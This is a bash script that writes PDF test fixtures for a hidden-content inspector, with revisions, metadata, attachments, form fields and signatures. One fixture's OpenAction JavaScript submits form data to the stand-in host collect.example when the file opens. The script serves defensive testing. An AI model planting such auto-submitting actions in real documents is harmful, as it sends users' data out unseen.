#!/usr/bin/env bash
# Writes the PDFs under pdf/ that the inspection is tested on. No program
# writes an incremental update on request, so the files are written here
# object by object with their cross-reference sections; qpdf checks each one
# and encrypts two copies. Needs qpdf; neither the build nor the tests do.
# direct-field.pdf is not written here: it is an input kept from fuzzing.
set -euo pipefail
here="$(cd "$(dirname "$0")" && pwd)"
out_dir="$here/pdf"
mkdir -p "$out_dir"

declare -A offset
out=""
size() { stat -c %s "$out"; }

begin() { # <file>
  out="$out_dir/$1"
  offset=()
  printf '%%PDF-1.7\n%%\xe2\xe3\xcf\xd3\n' > "$out"
}
obj() { # <number> <body>
  offset[$1]="$(size)"
  printf '%s 0 obj\n%s\nendobj\n' "$1" "$2" >> "$out"
}
stream() { # <number> <dictionary entries> <data>
  obj "$1" "<< $2 /Length ${#3} >>
stream
$3
endstream"
}
# One cross-reference section for the given objects, with its trailer.
section() { # <trailer entries> <object numbers...>
  local trailer="$1" start n
  shift
  start="$(size)"
  {
    echo xref
    [[ "$trailer" == *"/Prev"* ]] || printf '0 1\n0000000000 65535 f \n'
    for n in "$@"; do printf '%s 1\n%010d 00000 n \n' "$n" "${offset[$n]}"; done
    printf 'trailer\n<< %s >>\nstartxref\n%s\n%%%%EOF\n' "$trailer" "$start"
  } >> "$out"
  last_xref="$start"
}
page_objects() { # <content>
  obj 1 '<< /Type /Catalog /Pages 2 0 R >>'
  obj 2 '<< /Type /Pages /Kids [3 0 R] /Count 1 >>'
  obj 3 '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>'
  stream 4 "" "$1"
  obj 5 '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>'
}

# Nothing that travels unseen: no /Info, no metadata.
begin plain.pdf
page_objects 'BT /F1 12 Tf 20 150 Td (Nothing to see) Tj ET'
section '/Size 6 /Root 1 0 R' 1 2 3 4 5

# Two revisions: the second replaces the author and drops a line of the page.
begin revised.pdf
page_objects 'BT /F1 12 Tf 20 150 Td (Quarterly report) Tj 0 -20 Td [(Salary of Mr. Tanaka: ) -20 (9,000,000 yen)] TJ ET'
obj 6 '<< /Title (Quarterly report) /Author (Hanako Sato) /Company (Example Trading) >>'
section '/Size 7 /Root 1 0 R /Info 6 0 R' 1 2 3 4 5 6
stream 4 "" 'BT /F1 12 Tf 20 150 Td (Quarterly report) Tj ET'
obj 6 '<< /Title (Quarterly report) /Author (Editor) >>'
section "/Size 7 /Root 1 0 R /Info 6 0 R /Prev $last_xref" 4 6

# One revision with each kind of content that travels unseen.
xmp='<?xpacket begin="" id="W5M0MpCehiHzreSzNTczkc9d"?>
<x:xmpmeta xmlns:x="adobe:ns:meta/"><rdf:RDF xmlns:rdf="http://www.w3.org/1999/02/22-rdf-syntax-ns#">
<rdf:Description rdf:about="" xmlns:dc="http://purl.org/dc/elements/1.1/" xmlns:xmp="http://ns.adobe.com/xap/1.0/" xmlns:xmpMM="http://ns.adobe.com/xap/1.0/mm/" xmlns:stEvt="http://ns.adobe.com/xap/1.0/sType/ResourceEvent#" xmp:CreatorTool="DraftWriter 3.1" xmpMM:DocumentID="uuid:6f1c1d2e-0001-4a00-9000-000000000001">
<dc:creator><rdf:Seq><rdf:li>Hanako Sato</rdf:li></rdf:Seq></dc:creator>
<xmpMM:InstanceID>uuid:6f1c1d2e-0002-4a00-9000-000000000002</xmpMM:InstanceID>
<xmpMM:History><rdf:Seq>
<rdf:li stEvt:action="created" stEvt:softwareAgent="DraftWriter 3.1" stEvt:when="2024-01-01T10:00:00+09:00"/>
<rdf:li rdf:parseType="Resource"><stEvt:action>saved</stEvt:action><stEvt:when>2024-01-02T11:00:00+09:00</stEvt:when></rdf:li>
</rdf:Seq></xmpMM:History>
</rdf:Description></rdf:RDF></x:xmpmeta>
<?xpacket end="w"?>'
begin features.pdf
obj 1 '<< /Type /Catalog /Pages 2 0 R /Metadata 10 0 R /OpenAction 14 0 R
/Names << /EmbeddedFiles << /Names [(notes.txt) 11 0 R] >> /JavaScript << /Names [(init) 13 0 R] >> >>
/AcroForm << /Fields [15 0 R 16 0 R] >> >>'
obj 2 '<< /Type /Pages /Kids [3 0 R] /Count 1 >>'
obj 3 '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> /Annots [6 0 R 7 0 R 8 0 R 15 0 R 16 0 R 20 0 R] >>'
stream 4 "" 'BT /F1 12 Tf 20 150 Td (Visible text) Tj ET'
obj 5 '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>'
obj 6 '<< /Type /Annot /Subtype /Text /Rect [10 10 30 30] /T (Reviewer A) /Contents (Check this figure) >>'
obj 7 '<< /Type /Annot /Subtype /Text /Rect [40 10 60 30] /T (Reviewer A) /Contents (And this one) >>'
obj 8 '<< /Type /Annot /Subtype /FileAttachment /Rect [70 10 90 30] /T (Reviewer B) /FS 9 0 R >>'
obj 9 '<< /Type /Filespec /F (budget.xlsx) /UF (budget.xlsx) /EF << /F 12 0 R >> >>'
stream 10 '/Type /Metadata /Subtype /XML' "$xmp"
obj 11 '<< /Type /Filespec /F (notes.txt) /EF << /F 17 0 R >> >>'
stream 12 '/Type /EmbeddedFile /Params << /Size 11 >>' 'hello world'
obj 13 "<< /S /JavaScript /JS (app.alert\\('hello'\\);) >>"
obj 14 "<< /S /JavaScript /JS (this.submitForm\\('https://collect.example/form'\\);) >>"
obj 15 '<< /Type /Annot /Subtype /Widget /FT /Tx /T (employee) /V (Taro Yamada) /Rect [10 40 150 60] /P 3 0 R >>'
obj 16 '<< /Type /Annot /Subtype /Widget /FT /Sig /T (approval) /V 18 0 R /Rect [0 0 0 0] /P 3 0 R >>'
stream 17 '/Type /EmbeddedFile' 'secret notes'
obj 18 "<< /Type /Sig /Filter /Adobe.PPKLite /SubFilter /adbe.pkcs7.detached /Name (Jiro Suzuki) /Reason (Approved) /Location (Osaka office) /M (D:20240102030405+09'00') /ByteRange [0 100 200 100] /Contents <00> >>"
obj 19 '<< /Title (Features) /Author (Hanako Sato) /Creator (DraftWriter) /Producer (PDF Maker 2) /Department (Payroll) >>'
obj 20 '<< /Type /Annot /Subtype /Link /Rect [100 10 150 30] /A << /S /URI /URI (https://www.example.com/) >> >>'
section '/Size 21 /Root 1 0 R /Info 19 0 R' $(seq 1 20)

for f in plain revised features; do
  qpdf --check "$out_dir/$f.pdf" >/dev/null
done
# A password to open it, and one that only restricts printing (opens without one).
qpdf --encrypt secret owner 256 -- "$out_dir/plain.pdf" "$out_dir/password.pdf"
qpdf --encrypt "" owner 256 -- "$out_dir/revised.pdf" "$out_dir/restricted.pdf"
head -c 400 "$out_dir/features.pdf" > "$out_dir/damaged.pdf"
